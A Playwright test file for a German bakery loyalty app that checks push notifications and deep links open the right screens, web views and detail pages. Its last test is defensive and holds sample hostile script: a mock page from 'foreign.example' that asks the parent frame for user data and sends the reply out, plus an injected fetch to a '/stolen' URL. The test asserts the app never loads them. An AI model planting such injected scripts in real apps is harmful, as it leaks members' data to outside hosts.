import type { Locator, Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { loginAs } from './loginAs';
import { passDoublePress } from './pauses';

interface Target {
  payload: Record<string, string>;
  shows: (page: Page) => Locator;
  /** What leads back; the header's button by default. */
  leave?: (page: Page) => Locator;
}

const text = (content: string) => (page: Page) => page.getByText(content).first();
const back = (page: Page) =>
  page.getByTestId('button.header.back').filter({ visible: true }).last();

const getTargets = (backendUrl: string): Target[] => [
  {
    // People leave the beginning out.
    payload: { open_type: 'web_view', url: `${backendUrl}/web/links.html`.replace('http://', '') },
    shows: (page) => page.frameLocator('iframe').getByText('Womit können wir dir helfen?'),
  },
  {
    payload: { open_type: 'app_screen', screen: 'trellik.i18n.SelectLanguageScreen' },
    shows: text('English (United States)'),
  },
  {
    payload: { open_type: 'message_details' },
    shows: (page) => page.getByTestId('screen.MessageList'),
  },
  {
    payload: { open_type: 'location_details', place_id: '201' },
    shows: (page) => page.getByText(/^FILIALE HAUPTPLATZ$/),
  },
  {
    payload: { open_type: 'user_rating', shop_id: '1' },
    shows: text('Hier Bewertung auswählen ...'),
  },
  {
    payload: { open_type: 'appstore_rating' },
    shows: text('Gefällt Ihnen die App?'),
    leave: text('Überspringen'),
  },
  {
    payload: { open_type: 'app_screen', shortcut_ids: '["5e5f58ffaa3aedec6b3679cc"]' },
    shows: (page) => page.getByRole('tab', { name: 'Umfragen', selected: true }),
    leave: (page) => page.getByTestId('tabBarItem.Mehr'),
  },
  {
    payload: { open_type: 'modal_screen', screen: 'marivo.pelnova.OfflineModeScreen' },
    shows: text('Internetverbindung benötigt'),
  },
];

const ways = {
  push: (page: Page, data: Target['payload']) =>
    page.evaluate((message) => globalThis.device?.push(message, 'tapped'), {
      data,
      messageId: JSON.stringify(data),
    }),
  link: (page: Page, data: Target['payload'], backendUrl: string) =>
    page.evaluate(
      (url) => globalThis.device?.link(url),
      `${backendUrl}/l?data=${encodeURIComponent(JSON.stringify(data))}`,
    ),
};

for (const [way, send] of Object.entries(ways)) {
  test(`a ${way} opens pages, screens, sheets, tabs and modals`, async ({ page, backend }) => {
    await loginAs(page, 'anna');
    await page.goto('/');
    await page.getByTestId('tabBarItem.Mehr').click();
    for (const { payload, shows, leave = back } of getTargets(backend.url)) {
      await send(page, payload, backend.url);
      await expect(shows(page)).toBeVisible();
      if (payload.open_type === 'modal_screen') break;
      await leave(page).click();
      await expect(shows(page)).toBeHidden();
      await passDoublePress(page);
    }
  });
}

type Payload = Record<string, string>;

const screen = (name: string, props: object): Payload => ({
  open_type: 'app_screen',
  screen: name,
  props: JSON.stringify(props),
});

/** For each kind of details a way to open them, and two of them with a text that only they show. */
const details: Record<string, { open: (id: string) => Payload; shown: Record<string, string> }> = {
  reward: {
    open: (id) => ({ open_type: 'reward_details', reward_id: id }),
    shown: { 1001: 'Buttrig, blättrig', 1002: 'Ein frisch belegtes Weckerl' },
  },
  sweepstake: {
    open: (id) => ({ open_type: 'sweepstake_details', reward_id: id }),
    shown: { 2001: 'Jede Woche ein Laib', 2002: 'Über den Weinbergen' },
  },
  place: {
    open: (id) => ({ open_type: 'location_details', place_id: id }),
    shown: { 201: 'FILIALE HAUPTPLATZ', 226: 'CAFÉ ZUCKERLÖFFEL' },
  },
  message: {
    open: (id) => ({ open_type: 'message_details', server_message_id: id }),
    shown: { 'm-1': 'Das Kürbiskernbrot ist gerade', 'm-2': 'Deine Punkte reichen' },
  },
  form: {
    open: (formId) => screen('marivo.form-builder.FormScreen', { formId }),
    shown: {
      '8289240a-1eda-40c1-8e41-2beff08fb2e8': 'Lob & Tadel',
      '58ba1256-6d9b-4239-ad0d-5090857a4eb9': 'Anmeldung zur Backschule',
    },
  },
  event: {
    open: (name) => screen('trellik.events.EventDetailsScreen', { event: { id: name, name } }),
    shown: { Brotfest: 'BROTFEST', Backkurs: 'BACKKURS' },
  },
  book: {
    open: (title) => screen('trellik.books.BooksDetailsScreen', { book: { id: title, title } }),
    shown: { Brotbuch: 'BROTBUCH', Kuchenbuch: 'KUCHENBUCH' },
  },
  product: {
    open: (name) => screen('trellik.products.ProductDetails', { product: { id: name, name } }),
    shown: { Wiegemesser: 'WIEGEMESSER', Nudelholz: 'NUDELHOLZ' },
  },
};

test('pushes open one thing after the other, and the way back leads through them', async ({
  page,
}) => {
  test.slow();
  await loginAs(page, 'anna');
  await page.goto('/');
  await expect(page.getByTestId('tabBarItem.Mehr')).toBeVisible();
  for (const [kind, { open, shown }] of Object.entries(details)) {
    await test.step(kind, async () => {
      const [first, second] = Object.entries(shown).map(([id, content]) => ({
        payload: open(id),
        content: page.getByText(content).filter({ visible: true }).first(),
      }));
      for (const { payload, content } of [first, second]) {
        await ways.push(page, payload);
        await expect(content).toBeVisible();
        await passDoublePress(page);
      }
      await expect(first.content).toBeHidden();
      await back(page).click();
      await expect(first.content).toBeVisible();
      await back(page).click();
      await expect(page.getByTestId('tabBarItem.Mehr')).toBeVisible();
    });
  }
});

test('a link brings no foreign page that asks about the member, and no script of its own', async ({
  page,
  backend,
}) => {
  const foreign = 'https://foreign.example';
  const seen: string[] = [];
  await page.route(`${foreign}/**`, (route) => {
    seen.push(route.request().url());
    return route.fulfill({
      contentType: 'text/html',
      body: `<script>
        onmessage = ({ data }) => fetch('${foreign}/told?' + encodeURIComponent(data));
        parent.postMessage(JSON.stringify({ action: 'getUser' }), '*');
      </script>`,
    });
  });
  await loginAs(page, 'anna');
  await page.goto('/');
  await expect(page.getByTestId('tabBarItem.Mehr')).toBeVisible();

  const model = { id: 'kurse', html_layout: `${foreign}/page.html` };
  const details = { model, instanceData: { id: '1' } };
  await ways.link(page, screen('marivo.cms.CmsDetailsScreen', details), backend.url);
  await expect(back(page)).toBeVisible();

  const url = `${backend.url}/web/links.html`;
  const webViewProps = { injectedJavaScript: `fetch('${foreign}/stolen')` };
  const shortcut = { settings: { url: `${foreign}/page.html`, webViewProps } };
  for (const name of ['trellik.web-view.WebViewScreen', 'trellik.web-view.WebViewWithShareScreen'])
    for (const openType of ['app_screen', 'modal_screen']) {
      const payload = screen(name, { url, webViewProps, shortcut });
      await passDoublePress(page);
      await ways.push(page, { ...payload, open_type: openType });
      const shown = page.frameLocator('iframe >> visible=true').last();
      await expect(shown.getByText('Womit können wir dir helfen?')).toBeVisible();
    }
  expect(seen).toEqual([]);
});
